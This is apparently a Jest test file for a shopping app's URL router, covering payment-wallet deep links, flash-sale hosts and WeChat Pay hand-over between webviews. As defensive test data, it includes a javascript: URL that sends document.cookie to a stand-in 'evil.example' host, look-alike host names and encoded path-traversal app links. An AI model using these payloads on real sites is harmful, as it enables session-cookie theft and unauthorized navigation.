import type { ExternalSites } from '@/config/env';

import { urlHandle, type UrlHandleEnvironment, type UrlHandleOptions } from './url_handle';

const BASE = 'https://shop.test/';
const L = `${BASE}hk_tc/`;
const PAYDOLLAR = 'https://pay.example';
const WECHAT_PAY = `${PAYDOLLAR}/b2c2/eng/payment/payWECHATONL2.jsp?ref=1`;
/**
 * L already ends with "/", so this reads "hk_tc//proxy_payment", the form the routing matches when
 * it appends "/proxy_payment" to languageUrl().
 */
const PROXY = `${L}/proxy_payment?order=9`;
const SITES: ExternalSites = {
  facebookPrefix: 'https://m.facebook.com/',
  bochkWalletPrefix: 'https://wallet.bochk.example/api/home',
  flashSalePrefixes: ['http://flash.shop.test:7005', 'https://flash.shop.test'],
  payDollarSite: PAYDOLLAR,
  playStoreUrl: 'https://play.google.com',
};

const flush = () => new Promise((resolve) => setImmediate(resolve));

/** An environment that records every effect, in order, as a short text. */
function environment(
  start: { proxy?: string; secondShown?: boolean; home?: boolean; sites?: ExternalSites } = {},
) {
  // One list for the different kinds of effect, so a test can check the order between them and
  // notice an extra one.
  const effects: string[] = [];
  // State that outlives a single call: proxy and secondShown are read back by the routing, while
  // mainCover is there for the tests to look at.
  const view = {
    proxy: start.proxy ?? null,
    secondShown: start.secondShown ?? false,
    mainCover: false,
  };
  const env: UrlHandleEnvironment = {
    appScheme: 'kmioapp',
    webBaseUrl: BASE,
    languageUrl: () => L,
    sites: start.sites ?? SITES,
    openOutside: async (url) => effects.push(`open ${url}`),
    loadMain: async (url) => {
      effects.push(`main ${url}`);
    },
    loadSecond: async (url) => {
      effects.push(`second ${url}`);
    },
    secondGoBack: async () => {
      effects.push('second back');
    },
    closeSecondWebview: () => {
      view.secondShown = false;
      effects.push('close second');
    },
    requestUrl: (url) => effects.push(`request ${url}`),
    isHomePage: () => start.home ?? false,
    isSecondWebviewShown: () => view.secondShown,
    proxyPaymentUrl: () => view.proxy,
    // Leaves no entry in effects; tests look at view.proxy instead.
    setProxyPaymentUrl: (url) => {
      view.proxy = url;
    },
    setMainCover: (shown) => {
      view.mainCover = shown;
      effects.push(`cover ${shown}`);
    },
    showSecondWebview: () => {
      view.secondShown = true;
      effects.push('show second');
    },
  };
  return { env, effects, view };
}

const MAIN: UrlHandleOptions = { action: true };
/**
 * With action false, the rules that test it still answer true but open nothing; flash-sale sites
 * and the external mark open regardless.
 */
const CHANGE: UrlHandleOptions = { action: false };
const SECOND: UrlHandleOptions = { action: true, isAndroidController: true };

describe('urlHandle', () => {
  // A row holds its name, the URL, the options, the expected answer and the effects in the order
  // they must occur. An empty list demands that nothing was recorded, which tells a swallowed link
  // (true, no effects) from one that was opened.
  it.each<[string, string, UrlHandleOptions, boolean, string[]]>([
    [
      'app link to pwacheckout',
      'kmioapp://link/pwacheckout/abc',
      MAIN,
      true,
      [`main ${BASE}pwacheckout/abc`],
    ],
    ['app link elsewhere is swallowed', 'kmioapp://link/cart', MAIN, true, []],
    ['app link seen as a URL change', 'kmioapp://link/pwacheckout/abc', CHANGE, true, []],
    ['Facebook', 'https://m.facebook.com/qel', MAIN, true, ['open https://m.facebook.com/qel']],
    ['Facebook seen as a URL change', 'https://m.facebook.com/qel', CHANGE, true, []],
    ['UnionPay', 'uppaywallet://pay?x=1', MAIN, true, ['open uppaywallet://pay?x=1']],
    [
      'Octopus, cut before &return',
      'octopus://pay?id=1&return=x&y=2',
      MAIN,
      true,
      ['open octopus://pay?id=1'],
    ],
    ['Octopus without return', 'octopus://pay', MAIN, true, ['open octopus://pay']],
    ['PayMe', 'hsbcpaymepay://p?a=1', MAIN, true, ['open hsbcpaymepay://p?a=1']],
    [
      'Tap & Go intent rewritten, "Intent" kept',
      'intent://tapngopay/p?a=1#Intent;scheme=x;end',
      MAIN,
      true,
      ['open tapngowallet://tapngopay/p?a=1#Intent'],
    ],
    [
      'Tap & Go wallet',
      'tapngowallet://tapngopay/p',
      MAIN,
      true,
      ['open tapngowallet://tapngopay/p'],
    ],
    [
      'BOC e-wallet',
      `${SITES.bochkWalletPrefix}?t=1`,
      MAIN,
      true,
      [`open ${SITES.bochkWalletPrefix}?t=1`],
    ],
    [
      'flash sale (http) requested',
      'http://flash.shop.test:7005/d',
      MAIN,
      true,
      ['open http://flash.shop.test:7005/d'],
    ],
    [
      'flash sale (https) as URL change',
      'https://flash.shop.test/d',
      CHANGE,
      true,
      ['open https://flash.shop.test/d'],
    ],
    [
      'a look-alike of the flash-sale host',
      'https://flash.shop.test.evil.example/x',
      CHANGE,
      false,
      [],
    ],
    [
      'the flash-sale host with a port',
      'https://flash.shop.test:8443/x',
      CHANGE,
      true,
      ['open https://flash.shop.test:8443/x'],
    ],
    [
      'the bare flash-sale host',
      'https://flash.shop.test',
      CHANGE,
      true,
      ['open https://flash.shop.test'],
    ],
    ['AlipayHK', 'alipayhk://pay', MAIN, true, ['open alipayhk://pay']],
    [
      'WeChat from the main view: the shop stays',
      'weixin://wxpay/1',
      MAIN,
      true,
      ['open weixin://wxpay/1'],
    ],
    ['WeChat seen as a URL change', 'weixin://wxpay/1', CHANGE, true, []],
    [
      'WeChat from the second view goes back twice after the launch',
      'weixin://wxpay/1',
      SECOND,
      true,
      ['open weixin://wxpay/1', 'second back', 'second back'],
    ],
    ['checkout success in the main view is a shop page', `${L}checkout/success`, MAIN, false, []],
    [
      'checkout failure in the second view moves to the main view',
      `${L}checkout/failure?o=1`,
      SECOND,
      false,
      [`request ${L}checkout/failure?o=1`, 'close second'],
    ],
    [
      'a javascript: URL naming the success page stays out of the main view',
      'javascript:fetch("//evil.example/"+document.cookie)//checkout/success',
      SECOND,
      false,
      [],
    ],
    [
      'the success page of another site stays out of the main view',
      'https://evil.example/hk_tc/checkout/success',
      SECOND,
      false,
      [],
    ],
    [
      'a shop URL only naming the shop in its path is not the shop',
      `https://evil.example/${BASE}checkout/success`,
      SECOND,
      false,
      [],
    ],
    ['PayDollar WeChat Pay with no proxy page seen', WECHAT_PAY, MAIN, false, []],
    [
      'qel-app-external with the app’s own scheme is never opened outside',
      'kmioapp://home?qel-app-external=1',
      MAIN,
      true,
      [],
    ],
    [
      'qel-app-external with the app’s scheme in capitals neither',
      'KMIOAPP:x?qel-app-external',
      CHANGE,
      true,
      [],
    ],
    [
      'qel-app-external requested',
      `${L}x?qel-app-external=1`,
      MAIN,
      true,
      [`open ${L}x?qel-app-external=1`],
    ],
    [
      'qel-app-external as URL change',
      `https://a.test/qel-app-external`,
      CHANGE,
      true,
      ['open https://a.test/qel-app-external'],
    ],
    [
      'qel-app-external in the second view',
      `https://a.test/qel-app-external`,
      SECOND,
      true,
      ['open https://a.test/qel-app-external'],
    ],
    ['an ordinary shop page', `${L}cart`, MAIN, false, []],
    ['no scheme: not a URL', 'not a url', MAIN, false, []],
    ['empty text', '', MAIN, false, []],
  ])('%s', async (_name, url, options, handled, effects) => {
    const run = environment();
    // Checked before any waiting, since a navigation callback needs the answer at once.
    expect(urlHandle(url, options, run.env)).toBe(handled);
    await flush();
    expect(run.effects).toEqual(effects);
  });

  it.each([
    'kmioapp://link/pwacheckout/../hk_tc/my-account?section=K-mio-transfer&menberId=8800123456789',
    'kmioapp://link/pwacheckout/%2e%2e/%2e%2e/hk_en/my-account',
    'kmioapp://link/pwacheckout/%2E%2e/my-account',
    'kmioapp://link/pwacheckout/.%2E/my-account',
    'kmioapp://link/pwacheckout/./order/1',
    'kmioapp://link/pwacheckout/%252e%252e/my-account',
    'kmioapp://link/pwacheckout/..%2fmy-account',
    'kmioapp://link/pwacheckout/..\\my-account',
    'kmioapp://link/pwacheckout/%5c..%5cmy-account',
    'kmioapp://link/pwacheckout/a/kmioapp://link/../../my-account',
  ])('swallows an app link that leaves pwacheckout/ once resolved: %s', async (url) => {
    const run = environment();
    expect(urlHandle(url, MAIN, run.env)).toBe(true);
    await flush();
    expect(run.effects).toEqual([]);
  });

  it('changes only the scheme of a Tap & Go intent, never the words of its request', async () => {
    const run = environment();
    urlHandle('intent://tapngopay/pay?intentId=7&from=intent#Intent;scheme=x;end', MAIN, run.env);
    await flush();
    expect(run.effects).toEqual([
      'open tapngowallet://tapngopay/pay?intentId=7&from=intent#Intent',
    ]);
  });

  it.each([
    `https://evil.example/x?next=${WECHAT_PAY}`,
    `${L}search?q=${PAYDOLLAR}/payment/payWECHATONL2`,
    'https://pay.example.evil.test/b2c2/eng/payment/payWECHATONL2.jsp',
    `${PAYDOLLAR}/b2c2/eng/payment/payForm.jsp?next=payment/payWECHATONL2`,
  ])('takes only the gateway’s own WeChat Pay page for it, not %s', async (url) => {
    const run = environment({ proxy: PROXY });
    expect(urlHandle(url, MAIN, run.env)).toBe(false);
    await flush();
    expect(run.effects).toEqual([]);
    expect(run.view.secondShown).toBe(false);
  });

  it('finds the WeChat Pay page under a gateway site that has a path of its own', async () => {
    const site = 'http://127.0.0.1:8788/paydollar';
    const run = environment({ proxy: PROXY, sites: { ...SITES, payDollarSite: site } });
    urlHandle(`${site}/b2c2/eng/payment/payWECHATONL2.jsp?ref=1`, MAIN, run.env);
    expect(run.view.secondShown).toBe(true);
    const elsewhere = environment({ proxy: PROXY, sites: { ...SITES, payDollarSite: site } });
    urlHandle('http://127.0.0.1:8788/other/payment/payWECHATONL2.jsp', MAIN, elsewhere.env);
    expect(elsewhere.view.secondShown).toBe(false);
  });

  it('remembers the proxy payment page (two slashes after the language URL) and nothing else', () => {
    const run = environment();
    // With a single slash, "hk_tc/proxy_payment" does not match the two-slash prefix and must
    // leave the remembered page null.
    urlHandle(`${L}proxy_payment`, CHANGE, run.env);
    expect(run.view.proxy).toBeNull();
    expect(urlHandle(PROXY, CHANGE, run.env)).toBe(false);
    expect(run.view.proxy).toBe(PROXY);
  });

  it('hands PayDollar WeChat Pay to the second view once, under a white cover until it loads', async () => {
    const run = environment({ proxy: PROXY });
    expect(urlHandle(WECHAT_PAY, MAIN, run.env)).toBe(false);
    // Read before the flush, because the finally callback on loadSecond lifts the cover in a later
    // microtask.
    expect(run.view.mainCover).toBe(true);
    await flush();
    expect(run.effects).toEqual([
      'cover true',
      'show second',
      'request about:blank',
      `second ${PROXY}`,
      'cover false',
    ]);

    // Already shown: let through, nothing changes.
    run.effects.length = 0;
    // view.proxy still holds PROXY, so it is secondShown, set by the first call, that stops
    // another hand-over.
    expect(urlHandle(WECHAT_PAY, CHANGE, run.env)).toBe(false);
    await flush();
    expect(run.effects).toEqual([]);
  });

  it('lifts the cover even when the second view refuses the load', async () => {
    const run = environment({ proxy: PROXY });
    // Replacing it after set-up works because the routing looks loadSecond up on env when it needs
    // it. The async throw becomes a rejection, which still runs the finally callback that lifts
    // the cover.
    run.env.loadSecond = async () => {
      throw new Error('refused');
    };
    urlHandle(WECHAT_PAY, MAIN, run.env);
    await flush();
    expect(run.view.mainCover).toBe(false);
  });

  it('closes the second view whenever a shop URL is judged on the home page', () => {
    const run = environment({ home: true, secondShown: true });
    // Being on the home page is enough for the closing; the routing does not ask whether the
    // second view is shown. The effect is synchronous, so no flush is needed.
    expect(urlHandle(L, CHANGE, run.env)).toBe(false);
    expect(run.effects).toEqual(['close second']);
  });

  it('takes no URL for an unconfigured (empty) outside site', () => {
    const blank: ExternalSites = {
      facebookPrefix: '',
      bochkWalletPrefix: '',
      flashSalePrefixes: ['', ''],
      payDollarSite: '',
      playStoreUrl: '',
    };
    const run = environment({ sites: blank, proxy: PROXY });
    // The URL holds the payment path, a proxy page is remembered and the second view is hidden, so
    // the unconfigured payDollarSite is what stops the hand-over. A hand-over would record "cover
    // true" before returning, so the list can be checked at once.
    expect(urlHandle(`${L}payment/payWECHATONL2`, MAIN, run.env)).toBe(false);
    expect(run.effects).toEqual([]);
  });
});
